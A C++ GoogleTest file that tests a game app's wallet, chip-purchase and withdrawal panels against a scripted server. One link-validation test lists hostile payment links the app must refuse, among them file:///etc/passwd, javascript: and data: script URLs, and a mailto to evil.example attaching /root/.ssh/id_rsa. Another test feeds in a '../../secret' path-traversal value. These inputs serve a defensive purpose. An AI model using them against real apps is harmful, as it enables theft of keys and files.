/*
 * Drives the AddChips, WalletHistory and WithDrawalLogs managers without QML against a scripted
 * server, and checks what they post, which rows and toasts result and what reaches the device.
 * Replies are mostly scripted before a manager is built, because WalletHistory and AddChips send a
 * request from their constructors. Outcomes are awaited with waitFor or waitForPosts, since
 * replies come in later; settle serves where the point is that nothing more happens. Each test has
 * its own rig, so posts, toasts and device calls start afresh.
 */
#include "AccountRig.h"
#include "AddChips.h"
#include "WalletHistory.h"
#include "WithDrawalLogs.h"

#include <QJsonDocument>
#include <QJsonObject>
#include <QLoggingCategory>

#include "Texts.h"

#include <gtest/gtest.h>

namespace {

// Gives every row as one text with all its cells joined by a bar, so that a whole list can be
// compared at once.
QStringList firstCells(ListLoader &list)
{
    QStringList out;
    for (const lists::Row &row : list.rows()->rows())
        out << row.cells.join(QLatin1Char('|'));
    return out;
}

// Only the amount varies, so it alone tells which tab's reply a row came from.
QByteArray gameLog(const char *amount)
{
    return QByteArrayLiteral(R"({"code":200,"GameLog":[{"amount":")") + amount
        + QByteArrayLiteral(R"(","winning_amount":"0","added_date":"2024-03-05 14:07:09"}]})");
}

} // namespace

// A slow reply of the tab left behind never lands under the tab chosen after it.
TEST(WalletPanels, OnlyTheNewestRequestFillsTheList)
{
    AccountRig rig;
    rig.server.reply(QStringLiteral("api/User/getStatement"), R"({"code":200,"statement":[]})");
    rig.server.reply(QStringLiteral("api/User/wallet_history"), gameLog("111"));
    rig.server.reply(QStringLiteral("api/User/wallet_history_dragon"), gameLog("222"));
    WalletHistory history(*rig.services, {QStringLiteral("andar_bahar"), QStringLiteral("dragon_tiger")});
    history.open(WalletHistory::Games);
    rig.server.hold(QStringLiteral("api/User/wallet_history"));
    history.ClickButton(QStringLiteral("AB"));
    // The first request must have reached the server before the second tab is chosen; otherwise
    // there would be no late reply to turn away. Its answer, with amount 111, is held until the
    // other tab's row is in the list.
    ASSERT_TRUE(rig.waitForPosts(QStringLiteral("api/User/wallet_history"), 1));
    history.ClickButton(QStringLiteral("DVST"));
    ASSERT_TRUE(rig.waitFor([&] { return history.list()->rows()->count() == 1; }));
    rig.server.release(QStringLiteral("api/User/wallet_history"));
    // Gives the released reply time to arrive, so that the checks below would see its row if it
    // were let in.
    AccountRig::settle();
    EXPECT_EQ(history.title(), QStringLiteral("Dragon vs Tiger"));
    EXPECT_EQ(firstCells(*history.list()), (QStringList{QStringLiteral("1|05-Mar-24\n02.07 PM|222|0")}));
    EXPECT_FALSE(history.list()->busy());

    // Two refreshes of one tab leave one reply's rows, not both.
    history.refresh();
    history.refresh();
    // Three posts: one from choosing the tab and one from each refresh.
    ASSERT_TRUE(rig.waitForPosts(QStringLiteral("api/User/wallet_history_dragon"), 3));
    AccountRig::settle();
    EXPECT_EQ(history.list()->rows()->count(), 1);
}

TEST(WalletPanels, TheBusyMarkEndsWithItsRequestWhateverTheOutcome)
{
    AccountRig rig;
    rig.server.cut(QStringLiteral("api/User/getStatement"));
    WalletHistory history(*rig.services, {});
    // The constructor has already asked for the statement, so the list is busy before any call.
    // Without this check the wait below would also pass on a list that was never busy.
    ASSERT_TRUE(history.list()->busy());
    ASSERT_TRUE(rig.waitFor([&] { return !history.list()->busy(); }));

    rig.server.cut(QStringLiteral("api/plan/check_status"));
    AddChips panel(*rig.services);
    panel.checkstatus();
    EXPECT_TRUE(panel.busy());
    ASSERT_TRUE(rig.waitFor([&] { return !panel.busy(); }));
    EXPECT_EQ(panel.statusText(), QString());
}

TEST(WalletPanels, PlansSortByCoinAndOrdersSendTheAmountShown)
{
    AccountRig rig;
    rig.server.reply(QStringLiteral("api/plan"), R"({"code":200,"PlanDetails":[
        {"id":"1","coin":"1000","price":"999.00"},{"id":"2","coin":"200","price":"180.00"},
        {"id":"3","coin":"500","price":"450.00"},{"id":"4","coin":"200","price":"190.00"}]})");
    rig.server.reply(
        QStringLiteral("api/Plan/Place_Order_Quistel"), R"({"code":406,"message":"Gateway down","qr_code":""})");
    // Replies scripted for one path are served in order: the first order gets the refusal above,
    // the second gets this link.
    rig.server.reply(
        QStringLiteral("api/Plan/Place_Order_Quistel"), R"({"code":200,"qr_code":"https://pay.example/o/1"})");
    AddChips panel(*rig.services);
    ASSERT_TRUE(rig.waitFor([&] { return panel.PlanDetails().size() == 4; }));
    QStringList order;
    for (const PlanDetailchip &plan : panel.PlanDetails())
        order << plan.id;
    // Coins compare as numbers: as text, 1000 would come before 200. Plans 2 and 4 both have 200
    // coins and keep the reply's order.
    EXPECT_EQ(order, texts({"2", "4", "3", "1"}));

    // A refused order shows its message and opens nothing.
    panel.PlaceOrder(QStringLiteral("1"), QStringLiteral("999.00"));
    // PlaceOrder only chooses the plan and its price; automatic sends the order.
    panel.automatic();
    ASSERT_TRUE(rig.waitForPosts(QStringLiteral("api/Plan/Place_Order_Quistel"), 1));
    ASSERT_TRUE(rig.waitFor([&] { return rig.toasts.text() == QLatin1String("Gateway down"); }));
    EXPECT_TRUE(rig.device.calls.isEmpty());

    // A custom amount below 200 is refused; 200 goes, with no plan id.
    panel.custompayment(QStringLiteral("199"));
    panel.automatic();
    // Checked without a wait, because the refusal comes from the panel itself. Nothing is posted
    // for 199, which is why two posts, not three, are counted below.
    EXPECT_EQ(rig.toasts.text(), QStringLiteral("Please Enter Minitmum 200"));
    panel.custompayment(QStringLiteral("200"));
    panel.automatic();
    ASSERT_TRUE(rig.waitFor([&] { return rig.device.calls.size() == 1; }));
    const auto posts = rig.server.posts(QStringLiteral("api/Plan/Place_Order_Quistel"));
    ASSERT_EQ(posts.size(), 2);
    // The order for a chosen plan carries no plan id either. Its amount is the price text as given
    // to PlaceOrder, 999.00, not the plan's 1000 coins.
    EXPECT_EQ(ScriptedOperator::names(posts[0]), QStringLiteral("user_id,token,amount"));
    EXPECT_EQ(ScriptedOperator::value(posts[0], QStringLiteral("amount")), QStringLiteral("999.00"));
    EXPECT_EQ(ScriptedOperator::value(posts[1], QStringLiteral("amount")), QStringLiteral("200"));
    EXPECT_EQ(rig.device.calls.first(), QStringLiteral("open:https://pay.example/o/1"));

    // An empty amount is refused by custompayment at once, whereas 199 was refused only when the
    // order was to be sent.
    panel.custompayment(QString());
    EXPECT_EQ(rig.toasts.text(), QStringLiteral("Please enter a valid amount"));
}

// An order's link is handed to the system only when it is a web page (plain
// http to this machine only) or a payment app's; any other, the app's own
// mail, chat and store links among them, is refused as a reply without a
// link is, and the panel goes on.
TEST(WalletPanels, AnOrderOpensOnlyWebAndPaymentLinks)
{
    // member names the reply's field that holds the link and also picks the route: Intent goes
    // through upi(), qr_code through automatic().
    struct Case
    {
        const char *member, *link;
        bool opens;
    };
    const Case cases[] = {
        {"qr_code", "file:///etc/passwd", false},
        {"Intent", "file:///tmp/x.desktop", false},
        {"Intent", "FILE:///tmp/x.desktop", false},
        {"qr_code", "data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==", false},
        {"qr_code", "javascript:alert(1)", false},
        {"Intent", "/usr/bin/xterm", false},
        {"qr_code", "x.desktop", false},
        {"qr_code", "http://pay.example/o/1", false},
        {"qr_code", "http://192.168.1.5/o/1", false},
        {"qr_code", "https:///etc/passwd", false},
        {"qr_code", "mailto:a@evil.example?attach=/root/.ssh/id_rsa&subject=x", false},
        {"Intent", "tg://msg?text=x", false},
        {"Intent", "market://details?id=com.evil", false},
        {"Intent", "Intent:file:///etc/passwd", false},
        {"qr_code", "https://pay.example/o/1", true},
        {"qr_code", "http://127.0.0.1:8080/pay/1", true},
        {"Intent", "upi://pay?pa=shop@bank&am=500", true},
        {"Intent", "intent://pay?pa=shop@bank#Intent;scheme=upi;end", true},
        {"Intent", "phonepe://pay?pa=shop@bank", true},
        {"Intent", "paytmmp://pay?pa=shop@bank", true},
        {"Intent", "tez://upi/pay?pa=shop@bank", true},
    };
    AccountRig rig;
    rig.server.reply(
        QStringLiteral("api/plan"), R"({"code":200,"PlanDetails":[{"id":"3","coin":"500","price":"450.00"}]})");
    AddChips panel(*rig.services);
    int number = 0;
    for (const Case &c : cases) {
        SCOPED_TRACE(c.link);
        // Each case has a message of its own, so a toast left over from the case before cannot
        // pass for this one's.
        const QString message = QStringLiteral("order %1").arg(++number);
        const bool upi = QLatin1String(c.member) == QLatin1String("Intent");
        const QString path =
            upi ? QStringLiteral("api/plan/Place_Order_upi") : QStringLiteral("api/Plan/Place_Order_Quistel");
        rig.server.replyOnly(path,
            QJsonDocument(QJsonObject{{QStringLiteral("code"), 200}, {QStringLiteral("message"), message},
                              {QLatin1String(c.member), QLatin1String(c.link)}})
                .toJson(QJsonDocument::Compact));
        rig.device.calls.clear();
        // The panel and server are shared by all cases and earlier posts stay counted, so the wait
        // is for one more than there were.
        const qsizetype before = rig.server.posts(path).size();
        panel.PlaceOrder(QStringLiteral("3"), QStringLiteral("450.00"));
        upi ? panel.upi() : panel.automatic();
        ASSERT_TRUE(rig.waitForPosts(path, int(before) + 1));
        // The post shows only that the order left. Once the panel is idle the reply has been dealt
        // with, and an empty call list means refused rather than not yet opened.
        ASSERT_TRUE(rig.waitFor([&] { return !panel.busy(); }));
        if (c.opens) {
            EXPECT_EQ(rig.device.calls, QStringList{QStringLiteral("open:") + QLatin1String(c.link)});
            EXPECT_NE(rig.toasts.text(), message);
        } else {
            // A refused link must leave no call on the device, and the reply's message becomes the
            // toast although its code is 200.
            EXPECT_TRUE(rig.device.calls.isEmpty()) << qPrintable(rig.device.calls.join(u' '));
            EXPECT_EQ(rig.toasts.text(), message);
        }
    }
}

// The log carries bank and identity details: its reply stays out of the log.
TEST(WalletPanels, WithdrawalRepliesAreNeverLogged)
{
    // Static because the message handler is a plain function pointer, so its lambda can capture
    // nothing. It outlives the test, hence the clear before use.
    static QStringList seen;
    seen.clear();
    // Replies are logged at debug level, which tests keep off.
    auto &api = const_cast<QLoggingCategory &>(lcApi());
    api.setEnabled(QtDebugMsg, true);
    const QtMessageHandler previous =
        qInstallMessageHandler([](QtMsgType, const QMessageLogContext &, const QString &message) { seen << message; });
    AccountRig rig;
    rig.server.reply(QStringLiteral("api/User/withdrawal_log"),
        R"({"code":200,"data":[{"id":"9","coin":"500","status":"0","bank_detail":"ACC-778899","adhar_card":"1234"}]})");
    // The two panels read withdrawals from different paths, so both replies carry the same account
    // number and one search covers both.
    rig.server.reply(QStringLiteral("api/Redeem/WithDrawal_log"),
        R"({"code":200,"List":[{"id":"9","coin":"500","status":"2","bank_detail":"ACC-778899"}]})");
    rig.server.reply(QStringLiteral("api/User/getStatement"), R"({"code":200,"statement":[]})");
    WithDrawalLogs panel(*rig.services, *rig.profiles);
    panel.OnWithdrawalLog();
    WalletHistory history(*rig.services, {});
    history.open(QStringLiteral("Withdrawals"));
    // Kept in a variable instead of asserted here: a failed ASSERT returns at once and would leave
    // the message handler and the debug level changed for later tests.
    const bool filled =
        rig.waitFor([&] { return panel.log()->rows()->count() == 1 && history.list()->rows()->count() == 1; });
    qInstallMessageHandler(previous);
    api.setEnabled(QtDebugMsg, false);
    ASSERT_TRUE(filled);
    // Shows that replies were being logged at all; with nothing captured, the loop below would
    // pass without checking a line.
    EXPECT_FALSE(seen.isEmpty()); // the statement's reply, which carries nothing private
    EXPECT_EQ(history.list()->rows()->rows()[0].cells[1], QStringLiteral("Rejected"));
    for (const QString &line : std::as_const(seen))
        EXPECT_FALSE(line.contains(QLatin1String("ACC-778899"))) << line.toStdString();
}

TEST(WalletPanels, RedeemOptionsRefuseNothingToWithdrawAndOkFollowsItsMode)
{
    AccountRig rig;
    rig.server.reply(QStringLiteral("api/Redeem/list"),
        R"({"code":200,"List":[{"id":"1","amount":"0.00","img":"../../secret"},{"id":"2","amount":"100","img":"upi.png"}]})");
    rig.server.reply(QStringLiteral("api/User/profile"), AccountRig::profileReply(QStringLiteral("50.00")));
    WithDrawalLogs panel(*rig.services, *rig.profiles);
    bool closed = false;
    QObject::connect(&panel, &WithDrawalLogs::closeRequested, [&] { closed = true; });
    panel.OnOk();
    EXPECT_TRUE(closed); // OK before any option closes the panel

    panel.OnRedeem();
    ASSERT_TRUE(rig.waitFor([&] { return panel.options().size() == 2; }));
    // Newest last in the reply: the last option comes first.
    EXPECT_EQ(panel.options()[1].toMap().value(QStringLiteral("picture")).toUrl(), QUrl());
    // The options are reversed, so index 1 is the reply's first entry: id 1, amount 0.00, and the
    // picture name that gave an empty address.
    panel.RedeemClick(1);
    EXPECT_EQ(rig.toasts.text(), QStringLiteral("Insufficient Winning Wallet"));
    // Gives a withdrawal sent by mistake time to reach the server before its absence is checked.
    AccountRig::settle();
    EXPECT_TRUE(rig.server.posts(QStringLiteral("api/Redeem/Withdraw")).isEmpty());
    // With the options open, OK no longer closes the panel: it leaves them and asks for the
    // withdrawal log.
    panel.OnOk();
    EXPECT_FALSE(panel.redeemShown());
    EXPECT_TRUE(rig.waitForPosts(QStringLiteral("api/User/withdrawal_log"), 1));
}
